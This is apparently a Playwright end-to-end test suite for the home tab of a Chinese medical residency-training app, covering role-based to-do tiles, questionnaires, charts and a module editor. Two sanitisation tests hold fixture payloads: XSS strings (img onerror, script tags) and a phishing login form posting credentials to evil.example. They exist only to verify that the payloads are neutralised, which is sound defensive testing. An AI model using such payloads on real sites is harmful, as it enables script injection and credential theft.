import { expect, test } from '../support/test';
import { signInAs } from '../support/login';
import { lastSent, sent } from '../support/sent';
import { openScreen } from '../support/screens';

const MY_MODULES = 'kelvra/vrex/function/mylist/update';
import { shellTables } from '../../server/areas/shell/tables';
import { questionnaireTables } from '../../server/areas/questionnaire/tables';
import type { Page } from '@playwright/test';

const tileLabels = (page: Page) => page.locator('.kv-todo .kv-tile-label');
const panelTitles = (page: Page) => page.locator('.kv-workspace > .kv-panel > .kv-panel-title > span');

test('a trainee\'s home tab: to-do counters, statistics, questionnaires, lists and charts in their order', async ({ page, standIn }) => {
  const chunks: string[] = [];
  page.on('request', (r) => chunks.push(new URL(r.url()).pathname));
  await signInAs(page, standIn, 'trainee');
  await expect(tileLabels(page)).toHaveText(['出科申请', '规培手册(通过)', '规培手册(退回)']);
  await expect(page.locator('.kv-todo .kv-tile-count')).toHaveText(['1', '1', '1']);
  await expect(panelTitles(page)).toHaveText(['待办事项', '统计数据', '问卷调查', '通知公告', '教学动态', '考试通过率', '月度学习时长', '科室轮转人数']);
  await expect(page.locator('.kv-stat-value')).toHaveText(['2', '5', '12.5']);
  await expect(page.locator('.kv-question .kv-row')).toHaveText(['2026年度带教满意度调查', '技能中心使用情况问卷']);
  await expect(page.locator('.kv-list').first().locator('.kv-row-time')).toHaveText(['2026-12-20', '2026-12-18']);
  await expect(page.locator('.kv-list').nth(1).locator('.kv-row')).toHaveCount(0);
  await expect(page.locator('.kv-chart canvas')).toHaveCount(3);
  await expect.poll(() => page.evaluate(() => [...document.querySelectorAll('.kv-chart canvas')].map((c) => (c as HTMLCanvasElement).width > 0 && c.hasAttribute('style')))).toEqual([true, true, true]);
  expect(chunks.some((p) => /\/assets\/charts-/.test(p))).toBe(true);

  // The user's modules are loaded though nothing shows them; the default seven are posted.
  await expect.poll(() => sent(standIn, MY_MODULES).length).toBe(1);
  await expect(() => expect(lastSent<string>(standIn, MY_MODULES)!.split(',')).toHaveLength(7)).toPass();

  // A list row opens its detail, shown as formatted text.
  await page.locator('.kv-list .kv-row').first().click();
  await expect(page.getByRole('heading', { name: '详情' })).toBeVisible();
  await expect(page.locator('.kv-listdetaile-title')).toHaveText('关于开展2026年度技能考核的通知');
  await expect(page.locator('.kv-listdetaile-body b')).toHaveText('12月30日');
  await expect(page.locator('.kv-listdetaile-body')).not.toContainText('<p>');
  await page.getByRole('button', { name: '返回' }).last().click();

  // A tile opens its page with its param; here the page is not built yet.
  await page.locator('#shouce_tuihui').click();
  await expect(page.getByRole('heading', { name: '规培手册-审核退回' })).toBeVisible();
});

test.describe('to-do tiles by role level', () => {
  for (const [account, labels] of [
    ['secretary', ['待入科', '待出科', '手册审核', '待审核(考勤)', '待审核(请假)']],
    ['teacher', ['待出科', '手册审核', '待审核(考勤)', '待审核(请假)']],
  ] as const) {
    test(account, async ({ page, standIn }) => {
      await signInAs(page, standIn, account);
      await expect(tileLabels(page)).toHaveText([...labels]);
    });
  }

  test('a hospital without rotation training has no to-do panel and asks no counters', async ({ page, standIn }) => {
    await signInAs(page, standIn, 'newcomer', { code: 'DEMO02' });
    await expect(panelTitles(page).first()).toHaveText('统计数据');
    await expect(page.locator('.kv-todo')).toHaveCount(0);
    await expect.poll(() => sent(standIn, 'kelvra/vrex/train/mycourse/regulartrainstatistics')).toEqual([]);
    // Nor the initial-password check that comes with them.
    await expect(page.getByRole('heading', { name: '修改密码' })).toHaveCount(0);
  });

  test('counters not answered: eight tiles stay at "0"', async ({ page, standIn }) => {
    standIn.faults.hospital.set('kelvra/vrex/train/mycourse/regulartrainstatistics', 'no-reply');
    await signInAs(page, standIn, 'trainee');
    await expect(page.getByText('无法连接服务器,请检测网络0X03！')).toBeVisible();
    await expect(page.locator('.kv-todo .kv-tile-count')).toHaveText(Array(8).fill('0'));
  });
});

test('the questionnaire panel: empty list, refresh icon, reloadQuestion; settings without statistics or charts', async ({ page, standIn }) => {
  const t = shellTables(standIn.state);
  t.desktop = { ver: 'desktop-test', data: { target: [], rows: [], list: [{ F_Id: 'l-notice', F_Name: '通知公告' }], chart: [{ F_Id: 'c-odd', F_Name: '其它图', F_Type: '3' }] } };
  t.desktopValues['chart:c-odd'] = [{ name: 'a', value: 1 }];
  const q = questionnaireTables(standIn.state);
  const questionnaires = q.questionnaires.splice(0);
  await signInAs(page, standIn, 'trainee');
  await expect(panelTitles(page)).toHaveText(['待办事项', '问卷调查', '通知公告', '其它图']);
  await expect(page.locator('.kv-question')).toContainText('暂无数据……');
  q.questionnaires.push(questionnaires[0]);
  await page.getByRole('button', { name: '刷新问卷' }).click();
  await expect(page.locator('.kv-question .kv-row')).toHaveText(['2026年度带教满意度调查']);
  q.questionnaires.push(questionnaires[1]);
  await page.evaluate(() => window.kvmui.nav.getpage('workspace')!.reloadQuestion());
  await expect(page.locator('.kv-question .kv-row')).toHaveCount(2);
  await expect(page.locator('.kv-question')).toHaveCount(1);
  // A chart of an unknown kind stays an empty area.
  expect(await page.locator('.kv-chart canvas').getAttribute('style')).toBeNull();
  await page.locator('.kv-question .kv-row').first().click();
  await expect(page.getByRole('heading', { name: '详情' })).toBeVisible();
});

test('chart points that are not records are left out of the drawing', async ({ page, standIn }) => {
  shellTables(standIn.state).desktopValues['chart:c-ring'] = [null, 'x', 3, { name: '通过', value: 42 }];
  await signInAs(page, standIn, 'trainee');
  await expect.poll(() => page.evaluate(() => document.querySelector('.kv-chart canvas')?.hasAttribute('style'))).toBe(true);
});

test('the home tab without charts never loads the chart drawer', async ({ page, standIn }) => {
  const t = shellTables(standIn.state);
  t.desktop = { ver: 'desktop-nochart', data: { ...t.desktop.data, chart: [] } };
  const chunks: string[] = [];
  page.on('request', (r) => chunks.push(new URL(r.url()).pathname));
  await signInAs(page, standIn, 'trainee');
  await expect(page.locator('.kv-question .kv-row')).toHaveCount(2);
  expect(chunks.some((p) => /\/assets\/charts-/.test(p))).toBe(false);
});

test('list detail shows server markup formatted but never runs it', async ({ page, standIn }) => {
  shellTables(standIn.state).desktopValues['list:l-notice'] = [
    { f_title: '<i>标题</i><img src=x onerror="window.hacked=1">', f_time: '/Date(1766714400000)/', f_content: '&lt;p&gt;正文&lt;script&gt;window.hacked=2&lt;/script&gt;&lt;img src=x onerror=&quot;window.hacked=3&quot;&gt;&lt;/p&gt;' },
  ];
  await signInAs(page, standIn, 'trainee');
  await expect(page.locator('.kv-list').first().locator('.kv-row-title')).toHaveText('<i>标题</i><img src=x onerror="window.hacked=1">');
  await page.locator('.kv-list .kv-row').first().click();
  await expect(page.locator('.kv-listdetaile-title i')).toHaveText('标题');
  await expect(page.locator('.kv-listdetaile-body p')).toHaveText('正文');
  expect(await page.evaluate(() => (window as any).hacked)).toBeUndefined();
});

test('a notice keeps its formatting, links and the hospital\'s pictures; forms, outside pictures and overlays are dropped', async ({ page, standIn }) => {
  const origin = new URL(standIn.url).origin;
  shellTables(standIn.state).desktopValues['list:l-notice'] = [
    {
      f_title: '重要通知',
      f_time: '/Date(1766714400000)/',
      f_content: [
        '<p style="color: red; position: fixed; top: 0; z-index: 99">请<b>重新登录</b></p>',
        '<form action="https://evil.example/steal" method="post"><input name="user"><input type="password" name="pw"><button>登录</button></form>',
        '<img alt="outside" class="kv-dialog-wrap" src="https://evil.example/track.gif"><img alt="annex" src="' + origin + '/fileannexes/notice.png">',
        '<video src="https://evil.example/a.mp4"></video><a href="https://www.example.cn/rules">制度</a>',
      ].join('').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;'),
    },
  ];
  await signInAs(page, standIn, 'trainee');
  await page.locator('.kv-list .kv-row').first().click();
  const notice = page.locator('.kv-listdetaile-body');
  await expect(notice.locator('b')).toHaveText('重新登录');
  await expect(notice.locator('p')).toHaveAttribute('style', 'color: red');
  await expect(notice.locator('form, input, button, video')).toHaveCount(0);
  await expect(notice.locator('img[alt=outside]')).not.toHaveAttribute('src');
  // App classes would pull the page's own overlays in.
  await expect(notice.locator('img[alt=outside]')).not.toHaveAttribute('class');
  await expect(notice.locator('img[alt=annex]')).toHaveAttribute('src', origin + '/fileannexes/notice.png');
  await expect(notice.getByRole('link', { name: '制度' })).toHaveAttribute('target', '_blank');
});

test('charts that cannot be drawn because the drawer does not load say so in their panels', async ({ page, standIn }) => {
  await page.route(/\/assets\/charts-[^/]*\.js$/, (route) => route.abort());
  await signInAs(page, standIn, 'trainee');
  await expect(page.locator('.kv-chart .kv-chart-failed')).toHaveText(Array(3).fill('图表加载失败,无法显示'));
});

test('my-modules editor: remove, add at the end, the limit of 11, "完成" stores and sends, "取消" discards', async ({ page, standIn }) => {
  await signInAs(page, standIn, 'trainee');
  await expect.poll(() => page.evaluate(() => (window.kvmui.storage.get('mymoduleData') as string[] | null)?.length)).toBe(7);
  const open = () => openScreen(page, 'workspace/modulelist/edit', undefined, '我的应用');
  const mine = page.locator('.kv-modedit-mine .kv-modedit-tile');
  const groupTile = (name: string) => page.locator('.kv-modedit-groups .kv-modedit-tile', { hasText: name });

  await open();
  await expect(page.locator('.kv-modedit-groups .kv-modedit-title')).toHaveText(['考试练习', '培训课程', '规培管理', '自定义表单']);
  await expect(mine).toHaveCount(7);
  await expect(page.getByRole('button', { name: '取消' })).toBeVisible();
  await mine.filter({ hasText: '我的考试' }).click();
  await expect(groupTile('我的考试').locator('.kv-modedit-mark')).toHaveText('+');
  await groupTile('进修登记').click();
  await groupTile('请假审核').click();
  await groupTile('请假审核').click();
  await expect(mine.locator('span')).toHaveText(['技能考核', '题库练习', '错题本', '在线课程', '现场课程', '学习资源', '进修登记']);
  for (const name of ['我的考试', '入科管理', '规培手册', '请假审核']) await groupTile(name).click();
  await expect(mine).toHaveCount(11);
  await page.locator('.kv-modedit-groups .kv-modedit-tile').filter({ has: page.locator('[data-mark="+"]') }).first().click();
  await expect(page.getByText('最多添加11个应用')).toBeVisible();
  await expect(mine).toHaveCount(11);

  await page.getByRole('button', { name: '完成' }).click();
  await expect(page.getByRole('heading', { name: '首页' })).toBeVisible();
  const stored = await page.evaluate(() => window.kvmui.storage.get('mymoduleData') as string[]);
  expect(stored).toHaveLength(11);
  await expect.poll(() => lastSent(standIn, MY_MODULES)).toBe(stored.join(','));

  await open();
  await mine.first().click();
  await page.getByRole('button', { name: '取消' }).click();
  expect(await page.evaluate(() => window.kvmui.storage.get('mymoduleData'))).toEqual(stored);
});

test('my-modules editor: a stored choice of more than 11 is shown whole and refuses additions until below 11; an empty box saves empty text', async ({ page, standIn }) => {
  await signInAs(page, standIn, 'trainee');
  await expect.poll(() => page.evaluate(() => (window.kvmui.storage.get('mymoduleData') as string[] | null)?.length)).toBe(7);
  const all = shellTables(standIn.state).modules.data.map((m) => String(m.F_Id));
  await page.evaluate((ids) => window.kvmui.storage.set('mymoduleData', ids), all);
  await openScreen(page, 'workspace/modulelist/edit', undefined, '我的应用');
  const mine = page.locator('.kv-modedit-mine .kv-modedit-tile');
  const plus = page.locator('.kv-modedit-groups .kv-modedit-tile').filter({ has: page.locator('[data-mark="+"]') });
  await expect(mine).toHaveCount(12);

  await mine.first().click();
  await plus.first().click();
  await expect(page.getByText('最多添加11个应用')).toBeVisible();
  await expect(mine).toHaveCount(11);
  await mine.first().click();
  await plus.first().click();
  await expect(mine).toHaveCount(11);

  while ((await mine.count()) > 0) await mine.first().click();
  await expect(plus).toHaveCount(12);
  await page.getByRole('button', { name: '完成' }).click();
  await expect(page.getByRole('heading', { name: '首页' })).toBeVisible();
  expect(await page.evaluate(() => window.kvmui.storage.get('mymoduleData'))).toEqual([]);
  await expect.poll(() => lastSent(standIn, MY_MODULES)).toBe('');
});
